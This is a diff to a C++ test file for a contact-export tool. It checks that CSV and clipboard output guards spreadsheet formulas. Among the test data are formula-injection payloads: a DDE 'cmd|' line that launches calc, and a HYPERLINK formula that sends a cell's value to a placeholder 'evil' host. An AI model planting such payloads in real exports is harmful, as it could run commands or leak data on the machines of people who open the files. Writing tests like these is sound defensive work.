@@ -320,10 +320,17 @@ TEST(FormulaGuard, marksWhatASpreadsheetWouldRunAndNothingElse)
         { u"-=1", true },
         { u"\tTab first", true },
         { u"\rReturn first", true },
+        // A digit after the sign once let these through.
+        { u"-2+3+cmd|' /C calc'!A0", true },
+        { u"+1+HYPERLINK(\"http://evil/?\"&A1)", true },
+        { u"@SUM(1)", true },
+        { u"- a dash and a space", true },
         { u"+1 555 0100", false },
         { u"+49301234567", false },
+        { u"+1 (555) 010-0100", false },
+        { u"+49 30/1234.56", false },
         { u"-5", false },
-        { u"- a dash and a space", false },
+        { u"--", false },
         { u"+(49) 30 1234", false },
         { u"-", false },
         { u"+", false },
@@ -337,6 +344,8 @@ TEST(FormulaGuard, marksWhatASpreadsheetWouldRunAndNothingElse)
         EXPECT_EQ(Conversion::needsFormulaGuard(cell), c.guarded) << cell.toStdString();
         EXPECT_EQ(Conversion::guardFormula(cell), c.guarded ? u'\'' + cell : cell) << cell.toStdString();
     }
+    // A leading NUL (which would end a literal above).
+    EXPECT_TRUE(Conversion::needsFormulaGuard(QString(QChar(u'\0')) + u"=1"_qs));
 }
 
 TEST_F(LayoutTest, guardAppliesToCsvAndClipboardUnlessTurnedOff)
@@ -356,6 +365,56 @@ TEST_F(LayoutTest, guardAppliesToCsvAndClipboardUnlessTurnedOff)
     EXPECT_FALSE(Conversion::csvFile(m_contacts, columns, options, m_settings).bytes.contains("'="));
     // The header is never guarded (it is the layout's own text).
     EXPECT_EQ(guarded.at(0), u"Full Name"_qs);
+}
+
+TEST(FormulaGuard, everyLayoutGuardsEveryPayloadInEveryTextOutput)
+{
+    const QStringList payloads = { u"-2+3+cmd|' /C calc'!A0"_qs, u"+1+HYPERLINK(\"http://evil/?\"&A1)"_qs,
+        u"@SUM(1)"_qs, u"\tx"_qs, u"\rx"_qs };
+    // Each payload as a name, an organisation and a note; tab and CR quoted-printable.
+    QByteArray vcf;
+    for (const char *payload :
+        { "-2+3+cmd|' /C calc'!A0", "+1+HYPERLINK(\"http://evil/?\"&A1)", "@SUM(1)", "=09x", "=0Dx" }) {
+        const QByteArray value(payload);
+        const QByteArray qp = value.startsWith('=') ? ";ENCODING=QUOTED-PRINTABLE:" : ":";
+        vcf += "BEGIN:VCARD\r\nVERSION:2.1\r\nN" + qp + value + ";" + value + "\r\nFN" + qp + value + "\r\nORG" + qp
+            + value + "\r\nNOTE" + qp + value + "\r\nEND:VCARD\r\n";
+    }
+    vcf += "BEGIN:VCARD\r\nVERSION:2.1\r\nFN:+1 (555) 010-0100\r\nTEL:+1 (555) 010-0100\r\nEND:VCARD\r\n";
+    TvCard card;
+    card.InsertFromBytes(vcf, u"payloads.vcf"_qs);
+    ASSERT_EQ(card.vContacts().Count(), 6);
+    QList<const TvContact *> contacts;
+    for (const TvContact *v : card.vContacts())
+        contacts.append(v);
+    TFormatSettings settings;
+    settings.listSeparator = u',';
+    settings.locale = QLocale::c();
+    for (const TLayout layout : Layouts()) {
+        SCOPED_TRACE(LayoutName(layout).toStdString());
+        const TTableColumns columns = TTableColumns::forContacts(layout, contacts);
+        TCsvOptions options;
+        options.encoding = TCsvEncoding::Utf8;
+        for (const bool guard : { true, false }) {
+            options.guardFormulas = guard;
+            const QString csv = QString::fromUtf8(Conversion::csvFile(contacts, columns, options, settings).bytes);
+            const QString clipboard = Conversion::tableText(contacts, columns, u',', settings, guard);
+            for (const QString &text : { csv, clipboard }) {
+                for (QString payload : payloads) {
+                    payload.replace(u'"', u"\"\""_qs); // as the quoted cell holds it
+                    // The payload stands at a cell's start only unguarded: after the
+                    // separator or the opening quote.
+                    const bool bare = text.contains(u',' + payload) || text.contains(u"\n"_qs + payload)
+                        || text.contains(u",\""_qs + payload) || text.contains(u"\n\""_qs + payload);
+                    EXPECT_NE(bare, guard) << payload.toStdString();
+                    if (guard) {
+                        EXPECT_TRUE(text.contains(u'\'' + payload)) << payload.toStdString();
+                    }
+                }
+                EXPECT_FALSE(text.contains(u"'+1 (555)"_qs));
+            }
+        }
+    }
 }
 
 // --- Encodings and the count of contacts that lose characters -------------------------
